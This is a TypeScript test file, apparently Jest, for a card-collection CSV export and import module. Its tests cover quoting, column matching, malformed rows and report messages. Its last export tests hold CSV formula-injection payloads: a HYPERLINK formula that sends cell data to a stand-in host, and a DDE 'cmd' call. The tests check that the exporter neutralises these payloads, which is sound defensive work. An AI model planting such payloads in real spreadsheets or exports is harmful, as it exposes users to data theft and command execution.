import { testCard } from '../testing/cards';
import { collectionToCsv, parseCollectionCsv } from './collectionCsv';
import { importChoice, importReport, nothingToImport, replaceQuestion } from './collectionCsvReport';

/**
 * c1 and c2 differ only in id and number, so a lookup by name alone gives c1, the first in the
 * list. The names of c3 and c4 hold the quotes and commas that force CSV quoting.
 */
const cards = [
  testCard({ id: 'c1', name: 'Ember Fox', set: 'ST1', collector_number: 1 }),
  testCard({ id: 'c2', name: 'Ember Fox', set: 'ST1', collector_number: 101 }),
  testCard({ id: 'c3', name: 'Say "Hi", Friend', set: 'OG', collector_number: 7 }),
  testCard({ id: 'c4', name: 'Tide, Turning', set: 'OG', collector_number: 8 }),
];

const ids = (s: ReadonlySet<string>) => [...s].sort();

describe('collection CSV', () => {
  it('gives back the same sets and counts after a round trip', () => {
    const owned = new Set(['c1', 'c3', 'c4']);
    const foil = new Set(['c3', 'c2']);
    // c4 is owned without a count, so it is written as 1 and comes back with that count spelled
    // out. c2 is foil only: it gets no count, yet its row is still one of the 4 matched.
    const counts = { c1: 4, c3: 99 };
    const csv = collectionToCsv(cards, owned, foil, counts);
    const back = parseCollectionCsv(csv, cards);
    expect(ids(back.owned)).toEqual(ids(owned));
    expect(ids(back.foil)).toEqual(ids(foil));
    expect(back.counts).toEqual({ c1: 4, c3: 99, c4: 1 });
    expect(back.unknown).toEqual([]);
    expect(back.matched).toBe(4);
  });

  it('quotes names with commas and quotes', () => {
    const csv = collectionToCsv(cards, new Set(['c3', 'c4']), new Set(), {});
    expect(csv.split('\r\n').slice(0, 3)).toEqual([
      'set,number,name,count,foil,id',
      'OG,7,"Say ""Hi"", Friend",1,no,c3',
      'OG,8,"Tide, Turning",1,no,c4',
    ]);
  });

  it('reads a file from another tool: other column order, extra columns, no ids', () => {
    const file = [
      'Quantity,Card Name,Condition,Set,Collector Number,Foil',
      '2,Ember Fox,NM,ST1,101,',
      '1,"Tide, Turning",LP,,,foil',
      '3,Ember Fox,NM,st1,101,',
    ].join('\r\n');
    // The first and third rows both name c2, the third by a lower-case set code, so 2 + 3 gives 5.
    // The second has no set or number and is found by its name.
    const parsed = parseCollectionCsv(file, cards);
    expect(parsed.counts).toEqual({ c2: 5, c4: 1 });
    expect(ids(parsed.foil)).toEqual(['c4']);
    expect(parsed.matched).toBe(3);
  });

  it('lists unknown rows with their line numbers, past blank lines and multi-line names', () => {
    const file = [
      'name,count',
      'Ember Fox,1',
      '',
      'Nobody,2',
      '"Two',
      'lines",1',
      'Ember Fox,many',
      'Tide, Turning,1',
    ].join('\n');
    const parsed = parseCollectionCsv(file, cards);
    expect(parsed.unknown).toEqual([
      { line: 4, text: 'Nobody,2' },
      { line: 5, text: '"Two\nlines",1' },
      { line: 8, text: 'Tide, Turning,1' },
    ]);
    expect(parsed.badCount).toEqual([{ line: 7, text: 'Ember Fox,many' }]);
    expect(parsed.counts).toEqual({ c1: 1 });
  });

  it('finds a card by id first, then set and number, then name', () => {
    // In the first row the id c4 wins over a set and number that belong to c1. The unknown id "zz"
    // falls through to ST1 101, which is c2, and the last row has only a name.
    const file = ['id,set,number,name', 'c4,ST1,1,Ember Fox', 'zz,ST1,101,Ember Fox', ',,,Ember Fox'].join('\n');
    expect(parseCollectionCsv(file, cards).counts).toEqual({ c4: 1, c2: 1, c1: 1 });
  });

  it.each([
    ['an empty file', ''],
    ['a header only', 'set,number,name,count,foil,id\n'],
    ['blank lines', '\n\n'],
  ])('reads %s as nothing', (_label, text) => {
    const parsed = parseCollectionCsv(text, cards);
    expect(parsed).toEqual({
      owned: new Set(),
      foil: new Set(),
      counts: {},
      unknown: [],
      badCount: [],
      broken: [],
      matched: 0,
      rows: 0,
      lines: 0,
    });
  });

  it('keeps a foil mark of a card with no copies', () => {
    // A count of 0 still matches the card but adds no copies; the foil mark is read separately.
    const parsed = parseCollectionCsv('id,count,foil\nc2,0,yes\n', cards);
    expect(ids(parsed.owned)).toEqual([]);
    expect(ids(parsed.foil)).toEqual(['c2']);
  });
});

describe('a file with a stray quote', () => {
  // 300 cards, one row per card; row 3 opens a quote it never closes.
  const many = Array.from({ length: 300 }, (_, i) =>
    testCard({ id: `m${i}`, name: `Card ${i}`, set: 'DWN', collector_number: i + 1 }),
  );
  const rowsOf = (broken: (i: number) => string) =>
    ['set,number,name,count,foil,id', ...many.map((c, i) => broken(i) || `DWN,${i + 1},${c.name},1,no,${c.id}`)].join(
      '\n',
    );

  it('reports the broken line and reads every row after it', () => {
    const file = rowsOf((i) => (i === 2 ? 'DWN,3,"Astral Lancer,1,no,m2' : ''));
    const parsed = parseCollectionCsv(file, many);
    expect(parsed.broken).toEqual([{ line: 4, text: 'DWN,3,"Astral Lancer,1,no,m2' }]);
    expect(parsed.matched).toBe(299);
    expect(parsed.owned.size).toBe(299);
    expect(parsed.owned.has('m2')).toBe(false);
    expect(importChoice(parsed).message).toBe(
      '299 rows matched. Line 4 could not be read: check the quotes. Add them to your collection, or replace it?',
    );
    expect(importReport(parsed, 1).message).toBe(
      'Rows matched: 299\nRows unknown: 0\nRows not read: 1 (line 4)\nRows changed: 1',
    );
  });

  it.each([
    ['a closed quote in the middle of a cell', 'DWN,3,Astral "Lancer",1,no,m2'],
    ['a quoted cell with text after its closing quote', 'DWN,3,"Astral" Lancer,1,no,m2'],
  ])('reads %s or reports it, never swallowing the rows after it', (_label, row) => {
    const parsed = parseCollectionCsv(
      rowsOf((i) => (i === 2 ? row : '')),
      many,
    );
    expect(parsed.matched + parsed.unknown.length + parsed.broken.length).toBe(300);
    expect(parsed.matched).toBeGreaterThanOrEqual(299);
  });

  it('says so when two stray quotes join many rows into one', () => {
    const file = rowsOf((i) => (i === 2 ? 'DWN,3,"Card 2,1,no,m2' : i === 200 ? 'DWN,201,Card 200",1,no,m200' : ''));
    const parsed = parseCollectionCsv(file, many);
    expect(parsed.lines).toBe(300);
    expect(parsed.rows).toBe(102);
    expect(importChoice(parsed).message).toContain('The file has 300 lines of cards but reads as 102 rows.');
  });

  it.each([
    [23, 1, 'Replace your 23 cards with the 1 card in this file?'],
    [1, 2, 'Replace your 1 card with the 2 cards in this file?'],
    [0, 3, 'Replace your 0 cards with the 3 cards in this file?'],
  ])('asks before replacing %i owned cards with %i', (owned, inFile, question) => {
    const file = ['id', ...many.slice(0, inFile).map((c) => c.id)].join('\n');
    expect(replaceQuestion(parseCollectionCsv(file, many), owned)).toEqual({
      title: 'Replace collection',
      message: question,
    });
  });
});

describe('export of names a spreadsheet would run', () => {
  it.each([
    ['=HYPERLINK("http://x/?"&A1,"Click")', `"'=HYPERLINK(""http://x/?""&A1,""Click"")"`],
    ["+cmd|' /C calc'!A0", `"'+cmd|' /C calc'!A0"`],
    ['@SUM(1+1)', `"'@SUM(1+1)"`],
    ['-2+3', `"'-2+3"`],
    ['\tTabbed', `"'\tTabbed"`],
    ['\rReturn', `"'\rReturn"`],
    ['=1\n+2', `"'=1\n+2"`],
  ])('writes %j as text and reads it back as the name', (name, cell) => {
    const card = testCard({ id: 'f1', name, set: 'OG', collector_number: null });
    const csv = collectionToCsv([card], new Set(['f1']), new Set(), {});
    expect(csv.split('\r\n')[1]).toBe(`OG,,${cell},1,no,f1`);
    const back = parseCollectionCsv(csv.replace(',f1\r\n', ',\r\n'), [card]);
    expect(back.matched).toBe(1);
    expect([...back.owned]).toEqual(['f1']);
  });

  it('leaves names that start otherwise as they are', () => {
    const card = testCard({ id: 'f2', name: "It's =fine", set: 'OG', collector_number: 3 });
    expect(collectionToCsv([card], new Set(['f2']), new Set(), {}).split('\r\n')[1]).toBe("OG,3,It's =fine,1,no,f2");
  });
});

describe('import texts', () => {
  const parsed = (matched: number, unknownLines: number[]) => ({
    ...parseCollectionCsv('', cards),
    matched,
    unknown: unknownLines.map((line) => ({ line, text: 'x' })),
  });

  it('reports matched, unknown with their lines, and changed rows', () => {
    expect(importReport(parsed(3, [4, 9]), 2).message).toBe(
      'Rows matched: 3\nRows unknown: 2 (lines 4, 9)\nRows changed: 2',
    );
    expect(importReport(parsed(1, []), 0).message).toBe('Rows matched: 1\nRows unknown: 0\nRows changed: 0');
  });

  it('tells a row with a bad count apart from an unknown one', () => {
    const file = ['name,count', 'Ember Fox,2', 'Nobody,1', 'Ember Fox,two', '"Tide, Turning",-1'].join('\n');
    const read = parseCollectionCsv(file, cards);
    expect(importChoice(read).message).toBe(
      '1 row matched, 1 row unknown, 2 rows with a bad count. Add them to your collection, or replace it?',
    );
    expect(importReport(read, 1).message).toBe(
      'Rows matched: 1\nRows unknown: 1 (line 3)\nRows with a bad count: 2 (lines 4, 5)\nRows changed: 1',
    );
    expect(nothingToImport({ ...read, matched: 0 }).message).toBe(
      'No row of the file names a card of the card list. Unknown: line 3. Bad count: lines 4, 5.',
    );
  });

  it('names the first ten unknown lines and counts the rest', () => {
    const many = Array.from({ length: 12 }, (_, i) => i + 2);
    expect(nothingToImport(parsed(0, many)).message).toBe(
      'No row of the file names a card of the card list. Unknown: lines 2, 3, 4, 5, 6, 7, 8, 9, 10, 11 and 2 more.',
    );
    expect(importChoice(parsed(1, [5])).message).toBe(
      '1 row matched, 1 row unknown. Add them to your collection, or replace it?',
    );
  });
});
